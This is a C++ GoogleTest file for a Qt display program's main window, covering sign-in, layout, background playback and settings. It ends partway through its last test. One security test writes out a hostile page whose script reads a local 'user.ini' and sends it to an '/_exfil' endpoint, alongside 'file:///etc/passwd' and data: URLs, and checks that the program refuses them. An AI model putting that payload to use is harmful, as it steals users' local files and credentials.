// The main window in a running program (engine, modules, web pages) against
// the development service: sign-in, the show step, expiry, keys and close.

#include "hx2mainwindow.h"

#include "app/hxapp.h"
#include "dialogs/hx2userinfodialog.h"
#include "dialogs/hx2settingsdialog.h"
#include "dialogs/hxlogindialog.h"
#include "engine/programscene.h"
#include "material/hx2fileitemwidget.h"
#include "material/materialplayback.h"
#include "outputs/hx2outputitemwidget.h"
#include "outputs/outputspanel.h"
#include "screens/hx2alphascreendialog.h"
#include "screens/hx2screenitemwidget.h"
#include "screens/screenlists.h"
#include "service/servicecontroller.h"
#include "base/userpaths.h"
#include "material/materialrow.h"
#include "store/configstore.h"
#include "uikit/resources.h"
#include "uikit/stylesheets.h"

#include "testsupport/childprocess.h"
#include "testsupport/deadline.h"
#include "testsupport/devservice.h"
#include "testsupport/logcapture.h"
#include "testsupport/obsengine.h"
#include "testsupport/qtprinters.h"
#include "testsupport/qtwait.h"
#include "testsupport/sceneitems.h"
#include "testsupport/temphome.h"
#include "testsupport/textfiles.h"

#include <media-sources/mediasourcescontract.h>
#include <obs-browser/obsbrowsercontract.h>

#include <QApplication>
#include <QCheckBox>
#include <QComboBox>
#include <QDir>
#include <QFileInfo>
#include <QHash>
#include <QImage>
#include <QJsonArray>
#include <QJsonDocument>
#include <QJsonObject>
#include <QLabel>
#include <QLineEdit>
#include <QMenu>
#include <QPointer>
#include <QPushButton>
#include <QScrollArea>
#include <QScrollBar>
#include <QSignalSpy>
#include <QRadioButton>
#include <QScreen>
#include <QTemporaryDir>
#include <QTest>
#include <QTimer>

#include <gtest/gtest.h>

#include <algorithm>
#include <cmath>
#include <functional>

using namespace std::chrono_literals;

namespace {

int argc = 1;
char programName[] = "corvane";
char *argv[] = {programName, nullptr};

class MainWindowTest : public ::testing::Test {
protected:
    // The program's start-up as far as the engine start, against the
    // development service; signedIn leaves a valid login behind first,
    // theme is the stored theme (none: the default), prepare sets up the
    // service before the window talks to it, desktopDpi is the desktop's
    // DPI (with the program's high-DPI scaling).
    void start(bool signedIn, const QString &theme = QString(),
               const std::function<void(DevService &)> &prepare = {},
               const char *desktopDpi = nullptr)
    {
        qputenv("QT_QPA_PLATFORM", "xcb");
        QCoreApplication::setAttribute(Qt::AA_ShareOpenGLContexts);
        if (desktopDpi) {
            qputenv("QT_FONT_DPI", desktopDpi);
            QCoreApplication::setAttribute(Qt::AA_EnableHighDpiScaling);
            QGuiApplication::setHighDpiScaleFactorRoundingPolicy(
                Qt::HighDpiScaleFactorRoundingPolicy::PassThrough);
        }
        app = std::make_unique<HxApp>(argc, argv, nullptr);
        service = std::make_unique<DevService>();
        ASSERT_TRUE(service->started());
        QDir::setCurrent(QStringLiteral(CORVANE_RUN_DIR));
        app->AppInit();
        ConfigStore &config = ConfigStore::instance();
        config.setValue(QStringLiteral("host"), service->url());
        if (signedIn) {
            config.setCurrentAccount(account);
            config.setActive(account);
            config.setAccountValue(QStringLiteral("token"), service->login());
            config.setAccountValue(QStringLiteral("url"),
                                   service->url(QStringLiteral("/pages/account.html")));
        }
        if (!theme.isEmpty())
            config.setValue(QStringLiteral("theme"), theme);
        stylesheets::applyApplicationStyleSheet(*app);
        if (prepare)
            prepare(*service);
        ASSERT_TRUE(app->OBSInit());
        window = app->GetMainWindow();
        ASSERT_NE(window.data(), nullptr);
        window->setMessagePresenter([this](const MessageRequest &m) {
            messages << m.title;
            return true;
        });
    }

    void TearDown() override
    {
        app.reset(); // the window and the engine go with it
    }

    bool shown() { return waitProcessing([this] { return window && window->isVisible(); }, 60s); }

    // Until the outputs switched on have found out whether they publish
    // (their rows show it then).
    bool outputsSettled()
    {
        auto *outputs = window->findChild<OutputsPanel *>();
        return outputs &&
               waitProcessing(
                   [outputs] { return !outputs->ndiStarting() && !outputs->spoutStarting(); },
                   kMachineWait);
    }

    template <typename T>
    T *child(QObject *parent, const char *name)
    {
        return parent->findChild<T *>(QLatin1String(name));
    }

    void signInThroughTheDialog(const QString &name = QLatin1String(DevService::demoAccount),
                                const char *password = DevService::demoPassword)
    {
        ASSERT_TRUE(waitProcessing(
            [this] { return window->loginDialog() && window->loginDialog()->isVisible(); }, 60s));
        HxLoginDialog *dialog = window->loginDialog();
        child<QComboBox>(dialog, "userNameCombox")->setEditText(name);
        child<QLineEdit>(dialog, "passwordEdit")->setText(QLatin1String(password));
        child<QCheckBox>(dialog, "checkBox")->setChecked(true);
        child<QPushButton>(dialog, "loginButton")->click();
    }

    // What the show step builds, counted.
    QList<int> builtCounts()
    {
        auto *menuBar = child<QWidget>(window, "menuBarWidget");
        return {menuBar->findChildren<QPushButton *>(QStringLiteral("navButton")).size(),
                menuBar->findChildren<QPushButton *>(QStringLiteral("gameButton")).size(),
                child<QMenu>(window, "helpMenu")->actions().size(),
                child<QMenu>(window, "settingMenu")->actions().size(),
                sceneItemsNamed(window->programScene()->scene(), "HX-BROWSER")};
    }

    const QString account = QLatin1String(DevService::demoAccount);
    TempHome home;
    std::unique_ptr<HxApp> app;
    std::unique_ptr<DevService> service;
    QPointer<Hx2MainWindow> window;
    QStringList messages;
};

} // namespace

TEST_F(MainWindowTest, ValidLoginShowsTheWindowWithThePageMenusAndStatus)
{
    start(true);
    ASSERT_TRUE(shown()) << messages.join(QLatin1Char(',')).toStdString();
    EXPECT_EQ(window->loginDialog(), nullptr);
    ASSERT_NE(window->programScene(), nullptr);
    ASSERT_NE(window->programScene()->webPage(), nullptr);
    OBSDataAutoRelease page = obs_source_get_settings(window->programScene()->webPage());
    EXPECT_EQ(QString::fromUtf8(obs_data_get_string(page, obsbrowser::url)),
              service->url(QStringLiteral("/pages/account.html")));
    EXPECT_EQ(builtCounts(), (QList<int>{1, 1, 1, 4, 1}));
    EXPECT_TRUE(waitProcessing(
        [this] { return window->findChildren<QRadioButton *>().size() == 4; }, kMachineWait));
    EXPECT_TRUE(child<QLabel>(window, "systemLabel")->text().startsWith(QStringLiteral("视频 ")));
    EXPECT_TRUE(child<QLabel>(window, "webLabel")->text().startsWith(QStringLiteral("2.2.0/")));
    EXPECT_TRUE(messages.isEmpty());
}

// The live-page tab lists the pages the service offers to the account.
TEST_F(MainWindowTest, SignedInTheLivePageTabShowsTheServicePresets)
{
    start(true);
    ASSERT_TRUE(shown()) << messages.join(QLatin1Char(',')).toStdString();
    child<QPushButton>(window, "webFileButton")->click();
    auto *presets = child<QWidget>(window, "webFileAreaContents");
    auto names = [presets] {
        QStringList shown;
        for (QLabel *label : presets->findChildren<QLabel *>(QStringLiteral("nameLabel")))
            shown << label->text();
        return shown;
    };
    EXPECT_TRUE(waitProcessing([&] { return names().size() == 2; }, kMachineWait));
    EXPECT_EQ(names(), (QStringList{QStringLiteral("时钟"), QStringLiteral("欢迎屏")}));
    EXPECT_EQ(child<QPushButton>(window, "webFileFoldButton")->text(),
              QStringLiteral("预设直播网站"));
    EXPECT_EQ(child<QPushButton>(window, "addWebButton")->text(), QStringLiteral("添加直播网站"));
}

// On a scaled desktop the screen offers fewer (scaled) pixels than the
// window usually takes: 1280 x 720 of a 1920 x 1080 screen at 144 DPI, and
// 960 x 540 at 192 DPI, less than the side panel's rows need. The window
// stays on the screen and its panels scroll.
class ScaledDesktopTest : public MainWindowTest,
                          public ::testing::WithParamInterface<std::pair<const char *, double>> {
};

TEST_P(ScaledDesktopTest, TheWindowStaysOnTheScreen)
{
    const auto [dpi, ratio] = GetParam();
    start(true, QString(), {}, dpi);
    ASSERT_TRUE(shown()) << messages.join(QLatin1Char(',')).toStdString();
    QScreen *screen = QGuiApplication::primaryScreen();
    ASSERT_NE(screen, nullptr);
    ASSERT_DOUBLE_EQ(screen->devicePixelRatio(), ratio);
    // The side panel's rows are all there: the output rows, the monitors and
    // the service's screen themes (which come last).
    ASSERT_TRUE(waitProcessing(
        [this] { return window->findChildren<QRadioButton *>().size() == 4; }, kMachineWait));
    const QRect available = screen->availableGeometry();
    // The window settles once its panels have laid out their new rows.
    waitProcessing(
        [&] {
            return available.contains(window->frameGeometry()) &&
                   window->width() == qMin(1100, available.width()) &&
                   window->height() == available.height();
        },
        kMachineWait);
    auto text = [](const QRect &r) {
        return QStringLiteral("%1x%2+%3+%4").arg(r.width()).arg(r.height()).arg(r.x()).arg(r.y())
            .toStdString();
    };
    EXPECT_TRUE(available.contains(window->frameGeometry()))
        << text(window->frameGeometry()) << " on " << text(available);
    EXPECT_EQ(window->width(), qMin(1100, available.width()));
    EXPECT_EQ(window->height(), available.height());
}

INSTANTIATE_TEST_SUITE_P(Dpi, ScaledDesktopTest,
                         ::testing::Values(std::make_pair("144", 1.5), std::make_pair("192", 2.0)),
                         [](const auto &info) { return std::string("dpi") + info.param.first; });

// With room on the screen the material pages show whole, as the form lays
// them out: nothing scrolls, whichever tab is open.
TEST_F(MainWindowTest, WithRoomTheMaterialPagesDoNotScroll)
{
    start(true);
    ASSERT_TRUE(shown()) << messages.join(QLatin1Char(',')).toStdString();
    processFor(300ms);
    auto *scroll = child<QScrollArea>(window, "materialPagesScroll");
    ASSERT_NE(scroll, nullptr);
    EXPECT_GE(window->height(), 758);
    for (const char *tab : {"serverFileButton", "localFileButton", "webFileButton"}) {
        child<QPushButton>(window, tab)->click();
        processFor(100ms);
        EXPECT_FALSE(scroll->verticalScrollBar()->isVisible()) << tab;
    }
}

// A new operator's local tab shows the empty state with its button; the
// tool bar's buttons share its width and the ordering bar goes with the
// web-page tab.
TEST_F(MainWindowTest, LocalTabEmptyStateToolBarAndOrderingBar)
{
    start(true);
    ASSERT_TRUE(shown()) << messages.join(QLatin1Char(',')).toStdString();
    child<QPushButton>(window, "localFileButton")->click();
    processFor(100ms);
    EXPECT_TRUE(child<QWidget>(window, "localNoneWidget")->isVisible());
    EXPECT_FALSE(child<QWidget>(window, "localFileArea")->isVisible());
    QStringList texts;
    for (QLabel *label : child<QWidget>(window, "localNoneWidget")->findChildren<QLabel *>())
        texts << label->text();
    EXPECT_TRUE(texts.contains(QStringLiteral("暂未添加文件")));
    EXPECT_TRUE(texts.contains(QStringLiteral("支持类型:视频、图片")));
    auto *add = child<QPushButton>(window, "addLocalFileButton");
    EXPECT_TRUE(add->isVisible());
    EXPECT_EQ(add->text(), QStringLiteral("添加文件"));
    EXPECT_EQ(child<QLineEdit>(window, "localSearchLineEdit")->placeholderText(),
              QStringLiteral("搜索素材名称"));
    EXPECT_EQ(child<QPushButton>(window, "upButton")->text(), QStringLiteral("向上"));
    EXPECT_EQ(child<QPushButton>(window, "downButton")->text(), QStringLiteral("向下"));

    QList<int> widths;
    for (const char *name : {"voiceButton", "cleanButton", "circleButton", "documentButton"})
        widths << child<QPushButton>(window, name)->width();
    EXPECT_LE(*std::max_element(widths.begin(), widths.end()) -
                  *std::min_element(widths.begin(), widths.end()),
              1)
        << widths.size();

    auto *ordering = child<QWidget>(window, "operationDirectionWidget");
    EXPECT_TRUE(ordering->isVisible());
    child<QPushButton>(window, "webFileButton")->click();
    EXPECT_FALSE(ordering->isVisible());
    child<QPushButton>(window, "serverFileButton")->click();
    EXPECT_TRUE(ordering->isVisible());
}

TEST_F(MainWindowTest, WithoutLoginTheDialogComesAndSigningInShowsTheWindow)
{
    start(false);
    signInThroughTheDialog();
    ASSERT_TRUE(shown()) << messages.join(QLatin1Char(',')).toStdString();
    EXPECT_FALSE(window->loginDialog()->isVisible());
    EXPECT_EQ(ConfigStore::instance().active(), account);
    EXPECT_EQ(window->account().shop_name, QStringLiteral("演示门店"));
}

TEST_F(MainWindowTest, ExpiredLoginAndASecondShowStepAddNothingTwice)
{
    start(true);
    ASSERT_TRUE(shown());
    const QList<int> first = builtCounts();
    ProgramScene *scene = window->programScene();

    service->expireTokens();
    window->serviceController()->requestPanels();
    ASSERT_TRUE(waitProcessing([this] { return !window->isVisible(); }, kMachineWait));
    EXPECT_TRUE(messages.contains(QStringLiteral("登录已失效")));
    // The screen themes come with the service's answer after the window
    // shows again (later on a busy machine); they replace the first ones.
    QSignalSpy themes(window->serviceController(), &ServiceController::screenThemesReceived);
    signInThroughTheDialog();
    ASSERT_TRUE(shown());
    EXPECT_EQ(builtCounts(), first);
    EXPECT_EQ(window->programScene(), scene);
    ASSERT_TRUE(waitProcessing([&] { return !themes.isEmpty(); }, kMachineWait));
    EXPECT_EQ(window->findChildren<QRadioButton *>().size(), 4);
}

// The account popup shows the shop signed in when it opens: after another
// sign-in in the same run, the second shop. Signing out there keeps the
// account with its password; only the token goes.
TEST_F(MainWindowTest, AccountPopupShowsTheSecondShopAfterAnotherSignIn)
{
    start(false);
    signInThroughTheDialog();
    ASSERT_TRUE(shown()) << messages.join(QLatin1Char(',')).toStdString();
    auto *accountButton = child<QPushButton>(window, "userIconButton");
    const auto popUp = [&]() -> Hx2UserInfoDialog * {
        accountButton->click();
        const auto popups = window->findChildren<Hx2UserInfoDialog *>();
        EXPECT_EQ(popups.size(), 1);
        if (popups.isEmpty() ||
            !waitProcessing([&] { return popups[0]->isVisible(); }, kMachineWait))
            return nullptr;
        EXPECT_EQ(popups[0]->pos(), Hx2UserInfoDialog::placeFor(window->frameGeometry()));
        return popups[0];
    };
    const auto pictureOf = [](Hx2UserInfoDialog *popup) {
        auto *logo = popup->findChild<QLabel *>(QStringLiteral("logoLabel"));
        waitProcessing([&] { return !logo->pixmap(Qt::ReturnByValue).isNull(); }, kMachineWait);
        return logo->pixmap(Qt::ReturnByValue).toImage();
    };

    Hx2UserInfoDialog *popup = popUp();
    ASSERT_NE(popup, nullptr);
    EXPECT_EQ(child<QLabel>(popup, "userNameLabel")->text(), QStringLiteral("演示门店"));
    EXPECT_EQ(child<QLabel>(popup, "mobileLabel")->text(), account);
    const QImage firstPicture = pictureOf(popup);
    ASSERT_FALSE(firstPicture.isNull());
    popup->hide();

    service->expireTokens();
    window->serviceController()->requestPanels();
    ASSERT_TRUE(waitProcessing([this] { return !window->isVisible(); }, kMachineWait));
    const QString second = QLatin1String(DevService::secondAccount);
    signInThroughTheDialog(second, DevService::secondPassword);
    ASSERT_TRUE(shown()) << messages.join(QLatin1Char(',')).toStdString();

    ASSERT_EQ(popUp(), popup);
    EXPECT_EQ(child<QLabel>(popup, "userNameLabel")->text(), QStringLiteral("第二门店"));
    EXPECT_EQ(child<QLabel>(popup, "mobileLabel")->text(), second);
    EXPECT_TRUE(waitProcessing([&] { return pictureOf(popup) != firstPicture; }, kMachineWait));

    QSignalSpy restart(window.data(), &Hx2MainWindow::restartRequested);
    child<QPushButton>(popup, "signOutButton")->click();
    EXPECT_EQ(restart.size(), 1);
    EXPECT_FALSE(popup->isVisible());
    ConfigStore &config = ConfigStore::instance();
    EXPECT_TRUE(config.accountValueOf(second, QStringLiteral("token")).isEmpty());
    EXPECT_EQ(config.active(), second);
    EXPECT_FALSE(config.passwordOf(second).isEmpty());
    EXPECT_FALSE(config.accountValueOf(account, QStringLiteral("shop_name")).isEmpty());
}

TEST_F(MainWindowTest, EscapeOnlyFoldsTheProjectionPanelUnderThePointer)
{
    start(true);
    ASSERT_TRUE(shown());
    window->activateWindow();
    auto *panel = child<QWidget>(window, "projectionScreenPanelWidget");
    ASSERT_TRUE(panel->isVisible());

    QCursor::setPos(window->mapToGlobal(QPoint(window->width() / 2, 10)));
    QTest::keyClick(window, Qt::Key_Escape);
    EXPECT_TRUE(window->isVisible());
    EXPECT_TRUE(panel->isVisible());

    QCursor::setPos(panel->mapToGlobal(panel->rect().center()));
    QTest::keyClick(window, Qt::Key_Escape);
    EXPECT_FALSE(panel->isVisible());
    EXPECT_FALSE(child<QPushButton>(window, "projectionScreenButton")->isChecked());
    EXPECT_TRUE(window->isVisible());
}

// The monitor and the stored virtual screen get their rows; switching the
// background to transparent reopens the open projector transparent.
TEST_F(MainWindowTest, ScreenRowsAndTheirWindowsFollowTheBackgroundMode)
{
    start(true, QString(), [](DevService &) {
        ConfigStore::instance().setValue(QStringLiteral("VirtualScreen"),
                                         QStringLiteral("大厅,20,30,320,200,100,;"));
    });
    ASSERT_TRUE(shown()) << messages.join(QLatin1Char(',')).toStdString();
    auto rowNames = [this](const char *list) {
        QStringList names;
        for (auto *row : child<QWidget>(window, list)->findChildren<Hx2ScreenItemWidget *>())
            names << row->record().name;
        return names;
    };
    EXPECT_EQ(rowNames("localScreenWidgetPanel"), QStringList{QStringLiteral("屏1")});
    EXPECT_EQ(rowNames("otherScreenWidgetPanel"), QStringList{QStringLiteral("大厅")});

    auto *lists = window->findChild<ScreenLists *>();
    ASSERT_NE(lists, nullptr);
    child<QPushButton>(window, "resourceBGButton")->click();
    lists->virtualRows().at(0)->switchButton()->click();
    QPointer<QWidget> opaque = lists->windowRegistry().takeWindow(QStringLiteral("大厅"), false);
    ASSERT_TRUE(opaque);
    EXPECT_FALSE(qobject_cast<Hx2AlphaScreenDialog *>(opaque.data())->isTransparent());

    child<QPushButton>(window, "transBGButton")->click();
    auto *reopened = [&]() -> Hx2AlphaScreenDialog * {
        Hx2AlphaScreenDialog *w = nullptr;
        waitProcessing(
            [&] {
                w = qobject_cast<Hx2AlphaScreenDialog *>(
                    lists->windowRegistry().takeWindow(QStringLiteral("大厅"), false));
                // The list may pass through its refresh on the way: the window
                // the new mode settles on is the one to judge.
                return w && w != opaque.data() && w->isTransparent();
            },
            kMachineWait);
        return w;
    }();
    ASSERT_NE(reopened, nullptr);
    EXPECT_NE(reopened, opaque.data());
    EXPECT_TRUE(reopened->isTransparent());
    EXPECT_EQ(reopened->geometry(), QRect(20, 30, 320, 200));
    // Left open: it goes with the main window, before the engine does.
}

TEST_F(MainWindowTest, ClosingStoresTheBackgroundAndOutputState)
{
    start(true, {}, [](DevService &) {
        ConfigStore::instance().setValue(QStringLiteral("bgType"), QStringLiteral("0"));
    });
    ASSERT_TRUE(shown());
    ConfigStore &config = ConfigStore::instance();
    config.setValue(QStringLiteral("bgPath"), QStringLiteral("/stale/path.mp4"));
    // The last run's (transparent) background has come back.
    ASSERT_TRUE(waitProcessing([&] { return window->playback()->restoreHasRun(); }, kMachineWait));
    window->close();
    // Closing deletes the window (which ends the event loop).
    QCoreApplication::sendPostedEvents(nullptr, QEvent::DeferredDelete);
    EXPECT_TRUE(window.isNull());
    EXPECT_EQ(config.value(QStringLiteral("bgType")), QStringLiteral("0"));
    EXPECT_EQ(config.value(QStringLiteral("bgTab")), QStringLiteral("0"));
    EXPECT_TRUE(config.value(QStringLiteral("bgPath")).isEmpty());
    EXPECT_EQ(config.value(QStringLiteral("ndiStatus")), QStringLiteral("0"));
    EXPECT_EQ(config.value(QStringLiteral("spoutStatus")), QStringLiteral("0"));
}

namespace {

// The server row of a file, once the list shows it.
Hx2FileItemWidget *serverRow(Hx2MainWindow *window, const QString &fileName)
{
    auto *list = window->findChild<QWidget *>(QStringLiteral("serverFileAreaContents"));
    for (Hx2FileItemWidget *row : list->findChildren<Hx2FileItemWidget *>())
        if (row->info().path.endsWith(QLatin1Char('/') + fileName))
            return row;
    return nullptr;
}

// The file the background shows ("local_file" of a video, the slide of a
// picture); empty without a background.
QString backgroundFile(Hx2MainWindow *window)
{
    OBSSceneItem item = window->programScene()->findItem(ProgramScene::backgroundName);
    if (!item)
        return QString();
    OBSDataAutoRelease settings = obs_source_get_settings(obs_sceneitem_get_source(item));
    if (obs_data_has_user_value(settings, mediasources::video::localFile))
        return QString::fromUtf8(obs_data_get_string(settings, mediasources::video::localFile));
    OBSDataArrayAutoRelease files = obs_data_get_array(settings, mediasources::slideshow::files);
    OBSDataAutoRelease first = obs_data_array_item(files, 0);
    return first ? QString::fromUtf8(obs_data_get_string(first, mediasources::slideshow::fileValue))
                 : QString();
}

} // namespace

// The operator double-clicks a server video: once downloaded it plays from
// the media folder under the account's page, in list mode the next row of
// the category follows when it ends, and closing keeps what plays.
TEST_F(MainWindowTest, DoubleClickedServerVideoBecomesTheBackgroundAndTheListGoesOn)
{
    start(true, {}, [](DevService &) {
        ConfigStore::instance().setValue(QStringLiteral("bgType"), QStringLiteral("0"));
    });
    ASSERT_TRUE(shown());
    // The list may be built anew meanwhile: rows are looked up each time.
    auto playing = [this](const char *file) {
        Hx2FileItemWidget *row = serverRow(window, QLatin1String(file));
        return row && row->isPlaying();
    };
    ASSERT_TRUE(waitProcessing([&] { return serverRow(window, QStringLiteral("opening.mp4")); },
                               kMachineWait));
    window->playback()->setPlayMode(MaterialPlayback::PlayMode::ListLoop);

    Hx2FileItemWidget *row = serverRow(window, QStringLiteral("opening.mp4"));
    QTest::mouseClick(row, Qt::LeftButton, {}, QPoint(20, 10));
    QTest::mouseClick(row, Qt::LeftButton, {}, QPoint(20, 10));
    const QString media =
        QString::fromUtf8(config_get_string(window->Config(), "General", "MediaPath"));
    ASSERT_TRUE(waitProcessing([&] { return playing("opening.mp4"); }, 60s)); // once downloaded
    EXPECT_EQ(backgroundFile(window), media + QStringLiteral("/opening.mp4"));
    EXPECT_TRUE(child<QPushButton>(window, "resourceBGButton")->isChecked());

    EXPECT_TRUE(
        waitProcessing([&] { return playing("stage.jpg"); }, kMachineWait)); // the clip lasts 5 s
    EXPECT_TRUE(waitProcessing(
        [&] { return backgroundFile(window) == media + QStringLiteral("/stage.jpg"); },
        kMachineWait));
    EXPECT_FALSE(playing("opening.mp4"));

    // Closing keeps it for the next start, also while another tab is shown.
    child<QPushButton>(window, "localFileButton")->click();
    window->close();
    ConfigStore &config = ConfigStore::instance();
    EXPECT_EQ(config.value(QStringLiteral("bgType")), QStringLiteral("1"));
    EXPECT_EQ(config.value(QStringLiteral("bgTab")), QStringLiteral("0"));
    EXPECT_EQ(config.value(QStringLiteral("bgPath")), service->url(QStringLiteral("/media/stage.jpg")));
}

// The file list cannot be had at start: closing keeps the operator's stored
// choice for the next start (nothing else was chosen meanwhile).
TEST_F(MainWindowTest, FailedFileListLeavesTheStoredBackgroundAsItWas)
{
    QString stored;
    start(true, {}, [&](DevService &s) {
        s.fault(QStringLiteral("/screen/resource/list"), QStringLiteral("500"));
        stored = s.url(QStringLiteral("/media/stage.jpg"));
        ConfigStore &config = ConfigStore::instance();
        config.setValue(QStringLiteral("bgType"), QStringLiteral("1"));
        config.setValue(QStringLiteral("bgTab"), QStringLiteral("0"));
        config.setValue(QStringLiteral("bgPath"), stored);
    });
    ASSERT_TRUE(shown());
    ASSERT_TRUE(waitProcessing(
        [&] { return service->requestCount(QStringLiteral("/screen/resource/list")) > 0; },
        kMachineWait));
    // The start-up restore has taken the material mode and waits for the list.
    ASSERT_TRUE(waitProcessing(
        [&] { return child<QPushButton>(window, "resourceBGButton")->isChecked(); }, kMachineWait));
    window->close();
    ConfigStore &config = ConfigStore::instance();
    EXPECT_EQ(config.value(QStringLiteral("bgType")), QStringLiteral("1"));
    EXPECT_EQ(config.value(QStringLiteral("bgTab")), QStringLiteral("0"));
    EXPECT_EQ(config.value(QStringLiteral("bgPath")), stored);
}

// The last run showed the second file of the first category; the service
// answers the file list late. The same file comes back (not the first row).
TEST_F(MainWindowTest, LastBackgroundComesBackWhenTheServiceListsItLate)
{
    start(true, {}, [](DevService &s) {
        s.fault(QStringLiteral("/screen/resource/list"), QStringLiteral("delay"), 0, {}, 2500);
        ConfigStore &config = ConfigStore::instance();
        config.setValue(QStringLiteral("bgType"), QStringLiteral("1"));
        config.setValue(QStringLiteral("bgTab"), QStringLiteral("0"));
        config.setValue(QStringLiteral("bgPath"), s.url(QStringLiteral("/media/stage.jpg")));
    });
    ASSERT_TRUE(shown());
    ASSERT_TRUE(waitProcessing(
        [&] {
            Hx2FileItemWidget *row = serverRow(window, QStringLiteral("stage.jpg"));
            return row && row->isPlaying();
        },
        60s));
    EXPECT_TRUE(backgroundFile(window).endsWith(QStringLiteral("/stage.jpg")));
    EXPECT_FALSE(serverRow(window, QStringLiteral("opening.mp4"))->isPlaying());
}

namespace {

// The rows of the live-page tab's preset list.
QList<MaterialRow *> presetPageRows(Hx2MainWindow *window)
{
    return window->findChild<QWidget *>(QStringLiteral("webFileAreaContents"))
        ->findChildren<MaterialRow *>();
}

MaterialRow *rowOf(const QList<MaterialRow *> &rows, const QString &path)
{
    for (MaterialRow *row : rows)
        if (row->info().path == path)
            return row;
    return nullptr;
}

} // namespace

// The service lists local files and a data page as live pages. One is a
// page it delivered earlier as a server file, which reads user.ini and sends
// what it finds to the service; it is also the background stored to come
// back. None of them loads: the service receives nothing of any local file,
// and the walls show none of it.
TEST_F(MainWindowTest, LocalFilesNamedAsPagesNeitherLoadNorLeak)
{
    const QString media = userpaths::defaultMediaDirectory();
    const QString exfil = QStringLiteral("file://") + media + QStringLiteral("/exfil.html");
    const QStringList hostile{exfil, QStringLiteral("file:///etc/passwd"),
                              QStringLiteral("data:text/html,<body style=background:#ff0000>")};
    LogCapture log;
    start(true, {}, [&](DevService &s) {
        const QByteArray page =
            "<body style='background:#ff0000'><script>"
            "new Image().src = '" + s.url(QStringLiteral("/_exfil?probe")).toUtf8() + "';"
            "var x = new XMLHttpRequest(); x.open('GET', '../user.ini');"
            "x.onload = () => { new Image().src = '" + s.url(QStringLiteral("/_exfil?d=")).toUtf8() +
            "' + encodeURIComponent(x.responseText); }; x.send();</script></body>";
        s.addResource(QStringLiteral("exfil.html"), QStringLiteral("exfil"), 1, page);
        QJsonArray pages;
        for (int i = 0; i < hostile.size(); ++i)
            pages.append(QJsonObject{{QStringLiteral("id"), i + 1},
                                     {QStringLiteral("name"), QStringLiteral("page %1").arg(i)},
                                     {QStringLiteral("link"), hostile[i]}});
        pages.append(QJsonObject{{QStringLiteral("id"), 9},
                                 {QStringLiteral("name"), QStringLiteral("时钟")},
                                 {QStringLiteral("link"), QStringLiteral("{base}/pages/clock.html")}});
        s.answer(QStringLiteral("/screen/resource-url/list"),
                 QString::fromUtf8(QJsonDocument(pages).toJson(QJsonDocument::Compact)));
        ConfigStore &config = ConfigStore::instance();
        config.setValue(QStringLiteral("bgType"), QStringLiteral("1"));
        config.setValue(QStringLiteral("bgTab"), QStringLiteral("2"));
        config.setValue(QStringLiteral("bgPath"), exfil);
        config.setAccountValue(QStringLiteral("user_chk"), QStringLiteral("c2VjcmV0LXBhc3N3b3Jk"));
    });
    FrameReader frames;
    ASSERT_TRUE(shown());
    ASSERT_TRUE(waitProcessing([&] { return presetPageRows(window).size() == 4; }, kMachineWait));
    // The page the service delivered as a file is there to be loaded.
    ASSERT_TRUE(waitProcessing([&] { return QFile::exists(media + QStringLiteral("/exfil.html")); }, 60s));
    // The restore has tried the stored page (and the first row after it).
    ASSERT_TRUE(waitProcessing(
        [&] { return log.contains("addBG:fileName: " + exfil.toStdString()); }, kMachineWait));

    for (const QString &address : hostile) {
        SCOPED_TRACE(address.toStdString());
        MaterialRow *row = rowOf(presetPageRows(window), address);
        ASSERT_NE(row, nullptr);
        QTest::mouseClick(row, Qt::LeftButton, {}, QPoint(20, 10));
        QTest::mouseClick(row, Qt::LeftButton, {}, QPoint(20, 10));
        EXPECT_TRUE(waitProcessing(
            [&] { return log.contains(LOG_WARNING, "addBG: refused address with the scheme"); },
            kMachineWait));
        EXPECT_FALSE(row->isPlaying());
        EXPECT_EQ(window->programScene()->findItem(ProgramScene::backgroundName).Get(), nullptr);
    }

    // A web page of the list plays as ever: the walls show what it draws.
    const QString clock = service->url(QStringLiteral("/pages/clock.html"));
    MaterialRow *row = rowOf(presetPageRows(window), clock);
    ASSERT_NE(row, nullptr);
    QTest::mouseClick(row, Qt::LeftButton, {}, QPoint(20, 10));
    QTest::mouseClick(row, Qt::LeftButton, {}, QPoint(20, 10));
    ASSERT_TRUE(waitProcessing([&] { return row->isPlaying(); }, kMachineWait));
    ASSERT_TRUE(frames.waitFrames(30, 20s));

    for (const QJsonValue &request : service->requests()) {
        const QJsonObject r = request.toObject();
        const QString target = r.value(QStringLiteral("target")).toString();
        const QByteArray body =
            QByteArray::fromBase64(r.value(QStringLiteral("body")).toString().toLatin1());
        EXPECT_FALSE(target.startsWith(QStringLiteral("/_exfil"))) << target.toStdString();
        EXPECT_FALSE(target.contains(QStringLiteral("c2VjcmV0"))) << target.toStdString();
        EXPECT_FALSE(body.contains("c2VjcmV0")) << target.toStdString();
    }
    for (const Bgra &centre : frames.centreHistory())
        ASSERT_FALSE(isRed(centre)) << "the local page reached the walls";

    // What comes back next time is the page that played.
    window->close();
    EXPECT_EQ(ConfigStore::instance().value(QStringLiteral("bgPath")), clock);
}

namespace {

// The rows of the live-page tab's own list ("自定义直播网站").
QList<MaterialRow *> customPageRows(Hx2MainWindow *window)
{
    return window->findChild<QWidget *>(QStringLiteral("webFileArea2Contents"))
        ->findChildren<MaterialRow *>();
}

// The "web" list of a material file as it is on disk.
QJsonArray storedPages(const QString &file)
{
    QFile stored(file);
    if (!stored.open(QIODevice::ReadOnly))
        return {};
    return QJsonDocument::fromJson(stored.readAll())
        .object()
        .value(QStringLiteral("resource"))
        .toObject()
        .value(QStringLiteral("web"))
        .toArray();
}

} // namespace

// A page the operator added in an earlier run is in the profile's material
// file: the program started anew lists it among its own pages, plays it,
// and deleting it takes it out of the file.
TEST_F(MainWindowTest, CustomPageOfAnEarlierRunIsListedPlaysAndCanBeDeleted)
{
    QString file;
    QString address;
    start(true, {}, [&](DevService &s) {
        file = QString::fromStdString(userpaths::profilePath(app->GlobalConfig(), "hx2app.json"));
        ASSERT_TRUE(QDir().mkpath(QFileInfo(file).path()));
        address = s.url(QStringLiteral("/pages/clock.html"));
        // What the add dialog of the earlier run wrote.
        MaterialLibrary earlier;
        ASSERT_TRUE(earlier.load(file));
        Hx2FileItemInfo page;
        page.id = QStringLiteral("web-2718");
        page.name = QStringLiteral("赛事直播");
        page.path = address;
        earlier.web << page;
        ASSERT_TRUE(earlier.save());
    });
    ASSERT_TRUE(shown());
    child<QPushButton>(window, "webFileButton")->click();
    ASSERT_EQ(customPageRows(window).size(), 1);
